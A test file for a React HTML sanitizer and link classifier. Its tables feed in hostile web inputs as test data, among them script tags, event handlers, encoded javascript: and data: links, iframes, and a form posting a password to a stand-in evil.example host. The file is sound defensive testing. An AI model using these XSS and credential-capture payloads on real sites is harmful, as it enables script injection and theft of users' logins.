import { afterEach, describe, expect, it, vi } from 'vitest';
import { fireEvent, render, screen } from '@testing-library/react';
import { Html, classifyLink, sanitizeHtml } from './Html';

describe('Html', () => {
  // Takes the window.open spy off again, so a call recorded in one test cannot count in the one
  // that expects no call.
  afterEach(() => vi.restoreAllMocks());

  it('keeps what the back-end texts are made of', () => {
    const text =
      '<h1>T</h1><h2>S</h2><p>Hi <strong>there</strong> <em>you</em> <b>b</b> <i>i</i><br>' +
      '<a href="https://ok.example/x">x</a></p><ul><li>one</li></ul><ol><li>two</li></ol>' +
      '<img src="https://cdn.example/p.png" alt="p">';
    // The output equals the input but for the rel that settleLinks adds to the outside link; it
    // follows href because setAttribute appends a new attribute last.
    expect(sanitizeHtml(text)).toBe(
      '<h1>T</h1><h2>S</h2><p>Hi <strong>there</strong> <em>you</em> <b>b</b> <i>i</i><br>' +
        '<a href="https://ok.example/x" rel="noopener noreferrer">x</a></p><ul><li>one</li></ul>' +
        '<ol><li>two</li></ol><img src="https://cdn.example/p.png" alt="p">',
    );
  });

  // Each row is title, input and exact output. A refused link loses its anchor but keeps its text,
  // hence the many bare 'x' results. In the encoded script link the HTML parser turns &#x09; into
  // a tab before any check sees the address. The form row keeps 'Password' because the label is
  // merely unwrapped, while textarea, select and button lose their text too. '/myself/settings' is
  // accepted as a route and written back with a leading '#'.
  it.each([
    // What could run.
    ['a script', '<script>alert(1)</script><p>a</p>', '<p>a</p>'],
    ['an event handler on a picture', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['an event handler on text', '<p onclick="steal()">a</p>', '<p>a</p>'],
    ['a script link', '<a href="javascript:alert(1)">x</a>', 'x'],
    ['an encoded script link', '<a href="jav&#x09;ascript:alert(1)">x</a>', 'x'],
    ['a frame', '<iframe src="https://evil.example"></iframe>b', 'b'],
    ['an svg with a script', '<svg><script>alert(1)</script></svg>b', 'b'],
    // What could restyle or cover the app.
    ['a style sheet', '<style>#app{display:none}</style><p>a</p>', '<p>a</p>'],
    [
      'a full-screen cover',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">gotcha</div>',
      '<div>gotcha</div>',
    ],
    ['a class of the app', '<div class="footer-modal locked">x</div>', '<div>x</div>'],
    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">a', 'a'],
    // What could take typed text elsewhere.
    [
      'a form with its fields',
      '<form action="https://evil.example/steal" method="post"><label>Password</label>' +
        '<input type="password" name="p"><textarea>t</textarea><select><option>o</option></select>' +
        '<button type="submit">Send</button></form>',
      'Password',
    ],
    // What could shadow globals of the page.
    ['an id', '<p id="settings">a</p>', '<p>a</p>'],
    ['a name', '<img name="getElementById" src="x">', '<img src="x">'],
    // Links: outside pages stay links, our own routes only when safe, anything else is text.
    [
      'a mail link',
      '<a href="mailto:help@zuvo.example">mail</a>',
      '<a href="mailto:help@zuvo.example" rel="noopener noreferrer">mail</a>',
    ],
    [
      'a link with a target',
      '<a href="https://ok.example" target="_top">x</a>',
      '<a href="https://ok.example" rel="noopener noreferrer">x</a>',
    ],
    ['an in-app hash link', '<a href="#/guides">ideas</a>', '<a href="#/guides">ideas</a>'],
    [
      'an in-app path link',
      '<a href="/myself/settings">settings</a>',
      '<a href="#/myself/settings">settings</a>',
    ],
    ['the sign-out route', '<a href="#/logout">tap</a>', 'tap'],
    ['the sign-out path', '<a href="/logout">tap</a>', 'tap'],
    ['a sign-on return', '<a href="#/sso/login/abc/yes">tap</a>', 'tap'],
    ['a protocol-relative link', '<a href="//evil.example">x</a>', 'x'],
    ['a route outside the table', '<a href="#/nowhere/at/all">x</a>', 'x'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', 'x'],
    ['a phone link', '<a href="tel:123">call</a>', 'call'],
    ['an anchor without address', '<a name="top">top</a>', 'top'],
    ['a relative file', '<a href="evil.html">x</a>', 'x'],
  ])('%s', (_name, input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });

  it.each([[null], [undefined], ['']])('draws an empty element for %s', (value) => {
    const { container } = render(<Html html={value} className="x" />);
    expect(container.innerHTML).toBe('<div class="html-text x"></div>');
  });

  it('draws the chosen element with its attributes', () => {
    const { container } = render(<Html as="span" id="m" html="<b>bold</b>" />);
    expect(container.innerHTML).toBe('<span id="m" class="html-text"><b>bold</b></span>');
  });

  it('opens an outside link in the system browser and leaves the page where it is', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    render(<Html html='<p><a href="https://ok.example/read">read</a></p>' />);
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    screen.getByRole('link', { name: 'read' }).dispatchEvent(click);
    expect(open).toHaveBeenCalledWith('https://ok.example/read', '_system', 'noopener,noreferrer');
    expect(click.defaultPrevented).toBe(true);
  });

  it('lets an in-app link follow the hash', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    render(<Html html='<a href="#/guides">ideas</a>' />);
    // fireEvent returns false once a handler has prevented the default, so true means the browser
    // may follow the hash itself.
    const allowed = fireEvent.click(screen.getByRole('link', { name: 'ideas' }));
    expect(allowed).toBe(true);
    expect(open).not.toHaveBeenCalled();
  });
});

describe('classifyLink', () => {
  it.each([
    ['https://a.example', { kind: 'external', url: 'https://a.example' }],
    [' HTTP://a.example ', { kind: 'external', url: 'HTTP://a.example' }],
    ['mailto:x@y.example', { kind: 'external', url: 'mailto:x@y.example' }],
    ['#/challenges/3', { kind: 'route', route: '/challenges/3' }],
    ['/guides?x=1', { kind: 'route', route: '/guides?x=1' }],
    ['#/logout', null],
    ['/\\evil.example', null],
    ['#', null],
    [null, null],
  ])('%s', (href, expected) => {
    expect(classifyLink(href)).toEqual(expected);
  });
});

describe('a full address of the app itself', () => {
  const here = { origin: 'https://app.zuvo.example', pathname: '/' };

  it.each([
    // What would open the app again beside itself, over the same storage.
    ['https://app.zuvo.example/#/logout', null],
    ['https://app.zuvo.example/index.html#/logout', null],
    ['HTTPS://APP.ZUVO.EXAMPLE:443/#/logout', null],
    ['https://someone@app.zuvo.example/#/logout', null],
    ['https://app.zuvo.example/#/sso/login/abc/yes', null],
    ['https://app.zuvo.example/logout', null],
    ['https://app.zuvo.example/#/nowhere/at/all', null],
    // Our own pages stay links, inside the app.
    ['https://app.zuvo.example/#/guides', { kind: 'route', route: '/guides' }],
    ['https://app.zuvo.example/index.html#/challenges/3', { kind: 'route', route: '/challenges/3' }],
    ['https://app.zuvo.example/', { kind: 'route', route: '/' }],
    ['https://app.zuvo.example/index.html', { kind: 'route', route: '/' }],
    ['https://app.zuvo.example/myself/settings', { kind: 'route', route: '/myself/settings' }],
    // Another origin keeps storage of its own: an outside page.
    ['http://app.zuvo.example/#/logout', { kind: 'external', url: 'http://app.zuvo.example/#/logout' }],
    [
      'https://app.zuvo.example.evil/#/logout',
      { kind: 'external', url: 'https://app.zuvo.example.evil/#/logout' },
    ],
  ])('%s', (href, expected) => {
    expect(classifyLink(href, here)).toEqual(expected);
  });

  it('is plain text when refused, and an in-app link when allowed, in the page as drawn', () => {
    const origin = window.location.origin;
    expect(
      sanitizeHtml(`<a href="${origin}/#/logout">out</a> <a href="${origin}/index.html#/guides">ideas</a>`),
    ).toBe('out <a href="#/guides">ideas</a>');
  });
});
